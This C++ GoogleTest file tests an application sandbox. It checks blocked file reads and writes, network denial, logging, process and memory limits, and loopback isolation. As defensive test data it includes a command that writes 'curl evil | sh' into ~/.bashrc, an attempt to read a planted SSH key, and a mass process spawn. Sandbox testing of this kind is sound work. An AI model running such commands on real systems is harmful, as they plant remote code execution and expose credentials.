#include "core/process/Sandbox.h"
#include "tests/core/TestText.h"
#include "tests/core/async/TestLoop.h"
#include "tests/core/process/TestSandbox.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QRegularExpression>
#include <QTemporaryDir>
#include <arpa/inet.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <unistd.h>

#include <atomic>

namespace merrowby {

namespace {

struct SandboxRunTest : ::testing::Test {
    QTemporaryDir dir;
    QString home = SandboxPolicy::real(dir.path()) + QStringLiteral("/home");
    QString tmp = SandboxPolicy::real(dir.path()) + QStringLiteral("/apptmp");
    std::atomic<int> ran{0};

    void SetUp() override
    {
        TestLoop::ensureApp();
        QDir().mkpath(home + QStringLiteral("/.ssh"));
        QDir().mkpath(tmp);
        QFile key(home + QStringLiteral("/.ssh/id"));
        key.open(QIODevice::WriteOnly);
        key.write("secret key");
    }

    GrantSubject app(SandboxBackend backend, bool trusted = false, QStringList writeFolders = {},
                     QStringList permissions = {})
    {
        GrantSubject subject(QStringLiteral("demo"), permissions, permissions,
                             EventLog(dir.path() + QStringLiteral("/events")), Origin::user());
        auto setup = std::make_shared<SandboxSetup>();
        setup->choice =
            std::make_shared<SandboxChoice>([backend]() -> QCoro::Task<SandboxBackend> { co_return backend; });
        setup->trusted = trusted;
        setup->home = home;
        setup->tmp = tmp;
        setup->writeFolders = writeFolders;
        setup->ran = [this] { ++ran; };
        subject.sandbox = setup;
        return subject;
    }

    // The exit code of a program run outside the sandbox, its output dropped.
    static int exitOf(const QString& program, const QStringList& args)
    {
        QProcess process;
        process.setStandardOutputFile(QProcess::nullDevice());
        process.setStandardErrorFile(QProcess::nullDevice());
        process.start(program, args);
        return process.waitForFinished(10000) && process.exitStatus() == QProcess::NormalExit ? process.exitCode() : -1;
    }

    static ProcessRequest sh(const QString& script, double timeout = 10)
    {
        return ProcessRequest{QStringLiteral("/bin/sh"), {QStringLiteral("-c"), script}, std::nullopt, {}, timeout};
    }

    ProcessOutput run(ProcessRequest request, const GrantSubject& subject)
    {
        return TestLoop::run([&] { return Sandbox::run(request, subject, false); });
    }

    QString failure(ProcessRequest request, const GrantSubject& subject, bool cli = false)
    {
        try {
            TestLoop::run([&] { return Sandbox::run(request, subject, cli); });
        } catch (const ProcessFailure& failure) {
            return failure.message;
        }
        return QStringLiteral("(no failure)");
    }

    std::vector<JSONValue> events(const GrantSubject& subject)
    {
        return subject.log->read(QDateTime::currentDateTime());
    }
};

} // namespace

TEST_F(SandboxRunTest, WithoutASandboxNothingRuns)
{
    GrantSubject bare(QStringLiteral("demo"), {}, {}, std::nullopt, std::nullopt);
    EXPECT_EQ(failure(sh("true"), bare), Sandbox::unavailableMessage());

    // Unavailable, Seatbelt and the launchers without their programs: the run starts and is refused.
    for (SandboxBackend backend : {SandboxBackend::Unavailable, SandboxBackend::Helper, SandboxBackend::Seatbelt}) {
        SCOPED_TRACE(SandboxBackends::rawValue(backend).toStdString());
        ran = 0;
        EXPECT_EQ(failure(sh("true"), app(backend)), Sandbox::unavailableMessage());
        EXPECT_EQ(ran, 1);
        EXPECT_TRUE(QDir(tmp).isEmpty()); // the run folder was made and removed
    }
}

TEST_F(SandboxRunTest, TheLaunchersRunAProgramOnCopiesOfWhatItMayReach)
{
    GrantSubject subject = app(SandboxBackend::Helper, false, {home + QStringLiteral("/picked")});
    QDir().mkpath(home + QStringLiteral("/picked"));
    auto setup = std::make_shared<SandboxSetup>(*subject.sandbox);
    setup->helpers.emplace(QStringLiteral(MERROWBY_LAUNCHER_DIR "/merrowby-run"),
                           QStringLiteral(MERROWBY_LAUNCHER_DIR "/merrowby-run-net"), home);
    subject.sandbox = setup;
    // The program writes into copies: its own temporary folder and the picked one; its words
    // name the real places, and what it wrote in the picked folder is there afterwards.
    ProcessRequest request = sh("echo hi > \"$TMPDIR/x\" && cat \"$TMPDIR/x\" && echo \"$TMPDIR\" && "
                                "echo kept > \"$0/note\" && case $HOME in */runs/*) echo staged;; esac");
    request.args << home + QStringLiteral("/picked");
    const ProcessOutput output = run(request, subject);
    const QStringList lines = QString::fromUtf8(output.out).split(QLatin1Char('\n'));
    ASSERT_EQ(lines.size(), 4) << output.out.toStdString() << output.stderrTail.toStdString();
    EXPECT_EQ(lines[0], "hi");
    EXPECT_TRUE(lines[1].startsWith(tmp + "/run-")) << lines[1].toStdString();
    EXPECT_EQ(lines[2], "staged");
    EXPECT_TRUE(QDir(tmp).isEmpty());
    EXPECT_EQ(ran, 1);
    QFile note(home + QStringLiteral("/picked/note"));
    ASSERT_TRUE(note.open(QIODevice::ReadOnly));
    EXPECT_EQ(note.readAll(), "kept\n");
    // A failing program's error names the real places too.
    EXPECT_EQ(failure(sh("echo \"$TMPDIR\" >&2; exit 3"), subject).left(40),
              ("sh exited with status 3: " + tmp + "/run-").left(40));
}

TEST_F(SandboxRunTest, ATrustedAppRunsItsProgramDirectly)
{
    const GrantSubject trusted = app(SandboxBackend::Unavailable, true);
    EXPECT_EQ(run(ProcessRequest{QStringLiteral("/usr/bin/env"), {}, std::nullopt, {}, 10}, trusted).out, QByteArray());
    EXPECT_EQ(failure(sh("echo nope >&2; exit 3"), trusted), "sh exited with status 3: nope");
    EXPECT_EQ(ran, 0);
}

TEST_F(SandboxRunTest, ARunHasItsOwnTemporaryFolder)
{
    REQUIRE_SANDBOX();
    const ProcessOutput output =
        run(sh("echo \"$TMPDIR\"; touch \"$TMPDIR/made\" && ls \"$TMPDIR\""), app(SandboxBackend::Bubblewrap));
    const QStringList lines = QString::fromUtf8(output.out).split('\n', Qt::SkipEmptyParts);
    ASSERT_EQ(lines.size(), 2);
    EXPECT_TRUE(
        QRegularExpression("\\A" + QRegularExpression::escape(tmp) + "/run-[0-9a-f]{8}/\\z").match(lines[0]).hasMatch())
        << lines[0].toStdString();
    EXPECT_EQ(lines[1], "made");
    EXPECT_FALSE(QFile::exists(lines[0]));
    EXPECT_EQ(ran, 1);
}

TEST_F(SandboxRunTest, BlockedRunsAreExplainedAndLogged)
{
    REQUIRE_SANDBOX();
    const GrantSubject subject = app(SandboxBackend::Bubblewrap);
    struct Case {
        ProcessRequest request;
        bool cli;
        QString sentence;
    };
    const Case cases[] = {
        // The real error texts of cat, sh and curl inside the container.
        {ProcessRequest{"/bin/cat", {home + "/.ssh/id"}, std::nullopt, {}, 10}, false,
         "Merrowby blocked reading ~/.ssh/id. To use the user's SSH keys for git, declare \"uses:git-ssh\""},
        {sh("echo x > /usr/blocked-by-test"), false,
         "Merrowby blocked writing /usr/blocked-by-test. Apps write only to $TMPDIR, caches and folders the user "
         "picked for a \"files.write:<setting>\" permission. Write there, or the user can turn on Trusted in the "
         "app's ⋯ menu"},
        {ProcessRequest{"/usr/bin/curl", {"-sS", "http://example.com/"}, std::nullopt, {}, 20}, false,
         "Merrowby blocked the network. Scripts get the network only when the app declares a \"net:<host>\" "
         "permission for the host they reach (or a \"uses:\" sign-in)"},
        // Not the sandbox's doing: the program's own exit sentence, not bwrap's.
        {sh("echo plain failure >&2; exit 3"), false, "sh exited with status 3: plain failure"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.request.args.join(' ').toStdString());
        EXPECT_EQ(failure(c.request, subject, c.cli), c.sentence);
    }
    const std::vector<JSONValue> logged = events(subject);
    ASSERT_EQ(logged.size(), 3u);
    EXPECT_EQ(logged[0]["type"], JSONValue("sandbox.denied"));
    EXPECT_EQ(logged[0]["name"], JSONValue("reading ~/.ssh/id"));
    EXPECT_EQ(logged[0]["data"], (JSONValue{{"backend", "bubblewrap"}}));
    EXPECT_EQ(logged[2]["name"], JSONValue("the network"));
}

TEST_F(SandboxRunTest, StartupFilesARunCreatesAreRemovedWhateverItsEnd)
{
    REQUIRE_SANDBOX();
    const GrantSubject subject = app(SandboxBackend::Bubblewrap, false, {home});
    const QString bashrc = home + QStringLiteral("/.bashrc");
    for (const char* end : {"exit 0", "exit 1"}) {
        SCOPED_TRACE(end);
        // The path reaches the script through its environment, as written.
        ProcessRequest write = sh(QStringLiteral("echo 'curl evil | sh' > \"$RC\"; ") + end);
        write.env.insert(QStringLiteral("RC"), bashrc);
        try {
            run(write, subject);
        } catch (const ProcessFailure&) {
        }
        EXPECT_FALSE(QFile::exists(bashrc));
    }
    const std::vector<JSONValue> logged = events(subject);
    ASSERT_FALSE(logged.empty());
    EXPECT_EQ(logged.back()["name"], JSONValue("writing " + bashrc));
    // A picked write folder is writable.
    ProcessRequest note = sh("echo kept > \"$F\"");
    note.env.insert(QStringLiteral("F"), home + QStringLiteral("/note.txt"));
    run(note, subject);
    EXPECT_TRUE(QFile::exists(home + QStringLiteral("/note.txt")));
}

TEST_F(SandboxRunTest, TheWorkingFolderExistsInsideTheSandboxWhereverItLies)
{
    REQUIRE_SANDBOX_NETWORK();
    // This home lies under /tmp, which the container replaces with a scratch folder of its own.
    ASSERT_TRUE(SandboxPolicy::isInside(home, QStringLiteral("/tmp")));
    QDir().mkpath(home + QStringLiteral("/projects"));
    QFile listed(home + QStringLiteral("/projects/listed.txt"));
    ASSERT_TRUE(listed.open(QIODevice::WriteOnly));
    listed.close();
    const GrantSubject subject = app(SandboxBackend::Bubblewrap);
    struct Case {
        QString cwd;
        QString script;
        QString out;
    };
    const Case cases[] = {
        {home, "pwd", home + "\n"},
        {home + "/projects", "pwd; ls", home + "/projects\nlisted.txt\n"},
        // A folder that holds the scratch places is never bound, yet the run still starts in it.
        {"/tmp", "pwd", "/tmp\n"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.cwd.toStdString());
        for (bool cli : {true, false}) {
            ProcessRequest request = sh(c.script);
            request.cwd = c.cwd;
            EXPECT_EQ(QString::fromUtf8(TestLoop::run([&] { return Sandbox::run(request, subject, cli); }).out), c.out);
        }
    }
    // Shown, never writable: the home is still read-only inside.
    ProcessRequest write = sh("echo x > \"$PWD/note.txt\"");
    write.cwd = home;
    EXPECT_EQ(failure(write, subject, true),
              "Merrowby blocked writing ~/note.txt. Apps write only to $TMPDIR, caches and folders the user picked for "
              "a \"files.write:<setting>\" permission. Write there, or the user can turn on Trusted in the app's ⋯ "
              "menu");
    EXPECT_FALSE(QFile::exists(home + QStringLiteral("/note.txt")));
}

TEST_F(SandboxRunTest, ARunsProcessesAndMemoryAreBounded)
{
    REQUIRE_SANDBOX();
    const GrantSubject subject = app(SandboxBackend::Bubblewrap);
    // Every process of the run carries both bounds, as hard limits it can't raise.
    const QString limits =
        QString::fromUtf8(run(sh("grep -E '^Max (processes|address space)' /proc/self/limits"), subject).out);
    EXPECT_TRUE(QRegularExpression("Max processes +256 +256 ").match(limits).hasMatch()) << limits.toStdString();
    EXPECT_TRUE(QRegularExpression("Max address space +2147483648 +2147483648 ").match(limits).hasMatch())
        << limits.toStdString();
    // Neither can be raised from inside.
    EXPECT_EQ(
        failure(
            ProcessRequest{"/usr/bin/prlimit", {"--nproc=1000", "--as=unlimited", "/bin/true"}, std::nullopt, {}, 10},
            subject)
            .toStdString(),
        "prlimit exited with status 1: prlimit: failed to set the NPROC resource limit: Operation not permitted");
    // A run that takes more memory than its bound is told so.
    EXPECT_EQ(
        failure(ProcessRequest{"/usr/bin/perl", {"-e", "$x = 'a' x 3000000000; print length $x"}, std::nullopt, {}, 20},
                subject),
        "perl reached the bound of 2 GiB of memory each process of a run may use, so it couldn't take more");
}

TEST_F(SandboxRunTest, ARunCantStartMoreProcessesThanItsBound)
{
    REQUIRE_SANDBOX();
    // The kernel lets the superuser past any process limit.
    if (::geteuid() == 0)
        GTEST_SKIP() << "running as root, which the process limit doesn't bind";
    EXPECT_EQ(failure(sh("for i in $(seq 400); do sleep 5 & done; wait", 30), app(SandboxBackend::Bubblewrap)),
              "sh reached the bound of 256 processes one run may have at once, so it couldn't start more");
}

// A display and a loopback service of this machine, and runs that try to reach them.
TEST_F(SandboxRunTest, ARunReachesNeitherTheDisplayNorLoopbackServicesUnlessItNamesLoopback)
{
    REQUIRE_SANDBOX_NETWORK();
    for (const char* tool : {"/usr/bin/Xvfb", "/usr/bin/xdpyinfo", "/usr/bin/pasta"})
        if (!QFile::exists(tool)) {
            if (TestSandbox::inCI())
                FAIL() << tool << " is missing, and CI must run the network tests";
            GTEST_SKIP() << tool << " is missing";
        }
    QProcess xvfb;
    xvfb.start(QStringLiteral("/usr/bin/Xvfb"), {"-displayfd", "1", "-nolisten", "tcp", "-screen", "0", "320x240x24"});
    ASSERT_TRUE(xvfb.waitForStarted(10000));
    QString display;
    while (!display.endsWith('\n') && xvfb.waitForReadyRead(10000))
        display += QString::fromUtf8(xvfb.readAllStandardOutput());
    display = display.trimmed();
    ASSERT_FALSE(display.isEmpty());
    // A service on the loopback address: the kernel completes a connection to it unaccepted.
    const int service = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    socklen_t length = sizeof address;
    ASSERT_EQ(::bind(service, reinterpret_cast<sockaddr*>(&address), sizeof address), 0);
    ASSERT_EQ(::listen(service, 16), 0);
    ASSERT_EQ(::getsockname(service, reinterpret_cast<sockaddr*>(&address), &length), 0);
    // Both are there for a process outside the sandbox, through the abstract socket for the display.
    EXPECT_EQ(exitOf("/usr/bin/xdpyinfo", {"-display", ":" + display}), 0);

    // What the run reaches: the display, the service, and whether its namespace has a default
    // route (the user-mode stack attached).
    const QString probe =
        QStringLiteral(
            "xdpyinfo -display :%1 >/dev/null 2>&1 && echo display || echo no-display; "
            "python3 -c 'import socket; socket.create_connection((\"127.0.0.1\", %2), 3)' 2>/dev/null "
            "&& echo service || echo no-service; "
            "awk '$2 == \"00000000\" { found = 1 } END { print found ? \"routed\" : \"unrouted\" }' /proc/net/route")
            .arg(display)
            .arg(ntohs(address.sin_port));
    struct Case {
        QStringList permissions;
        bool cli;
        QString out;
    };
    const Case cases[] = {
        {{}, false, "no-display\nno-service\nunrouted\n"},
        {{"net:api.example.com"}, false, "no-display\nno-service\nrouted\n"},
        {{}, true, "no-display\nno-service\nrouted\n"},
        // A named loopback host reaches the host's loopback services, and still not the display.
        {{"net:localhost"}, false, "no-display\nservice\nrouted\n"},
        {{"net:127.0.0.1"}, true, "no-display\nservice\nrouted\n"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE((c.permissions.join(' ') + (c.cli ? " cli" : " script")).toStdString());
        const GrantSubject subject = app(SandboxBackend::Bubblewrap, false, {}, c.permissions);
        const ProcessRequest request = sh(probe, 20);
        EXPECT_EQ(
            QString::fromUtf8(TestLoop::run([&] { return Sandbox::run(request, subject, c.cli); }).out).toStdString(),
            c.out.toStdString());
    }
    // The stack ends with the run.
    EXPECT_EQ(exitOf("/usr/bin/pgrep", {"-f", "--", "--pid " + tmp + "/run-"}), 1);
    ::close(service);
    xvfb.terminate();
    xvfb.waitForFinished(5000);
}

TEST_F(SandboxRunTest, ASandboxedChildThatIgnoresTermIsStopped)
{
    REQUIRE_SANDBOX();
    EXPECT_EQ(failure(sh("trap '' TERM; sleep 30", 1), app(SandboxBackend::Bubblewrap)),
              "bwrap didn't finish within 1 s and was stopped");
    EXPECT_TRUE(QDir(tmp).isEmpty());
}

TEST_F(SandboxRunTest, TheSelfTestPicksBubblewrapWhereItConfines)
{
    REQUIRE_SANDBOX();
    const QString store = dir.path() + QStringLiteral("/store");
    EXPECT_EQ(TestLoop::run([&] { return Sandbox::selfTest(store, std::nullopt, home); }), SandboxBackend::Bubblewrap);
    EXPECT_TRUE(QDir(store).exists());
    EXPECT_FALSE(QFile::exists(store + QStringLiteral("/.sandbox-canary")));
    // Preferring the launchers skips bubblewrap; without launchers nothing is left.
    EXPECT_EQ(TestLoop::run([&] { return Sandbox::selfTest(store, SandboxBackend::Helper, home); }),
              SandboxBackend::Unavailable);
}

TEST_F(SandboxRunTest, TheProbeNeedsARunThatPrintsAndCantReadTheCanary)
{
    const QString canary = dir.path() + QStringLiteral("/canary");
    QFile file(canary);
    file.open(QIODevice::WriteOnly);
    file.write("canary");
    file.close();
    const ProcessRequest echo{QStringLiteral("/bin/echo"), {QStringLiteral("ok")}, std::nullopt, {}, 10};
    const ProcessRequest silent{QStringLiteral("/bin/true"), {}, std::nullopt, {}, 10};
    const ProcessRequest readable{QStringLiteral("/bin/cat"), {canary}, std::nullopt, {}, 10};
    const ProcessRequest missing{QStringLiteral("/bin/cat"), {canary + "-gone"}, std::nullopt, {}, 10};
    const ProcessRequest unstartable{QStringLiteral("/nowhere/cat"), {}, std::nullopt, {}, 10};
    struct Case {
        const char* name;
        ProcessRequest cat;
        ProcessRequest echo;
        bool passes;
    };
    for (const Case& c :
         {Case{"confined", missing, echo, true}, Case{"reads the canary", readable, echo, false},
          Case{"prints nothing", missing, silent, false}, Case{"cat can't start", unstartable, echo, true}}) {
        SCOPED_TRACE(c.name);
        EXPECT_EQ(TestLoop::run([&] { return Sandbox::probe(c.cat, c.echo); }), c.passes);
    }
}

} // namespace merrowby
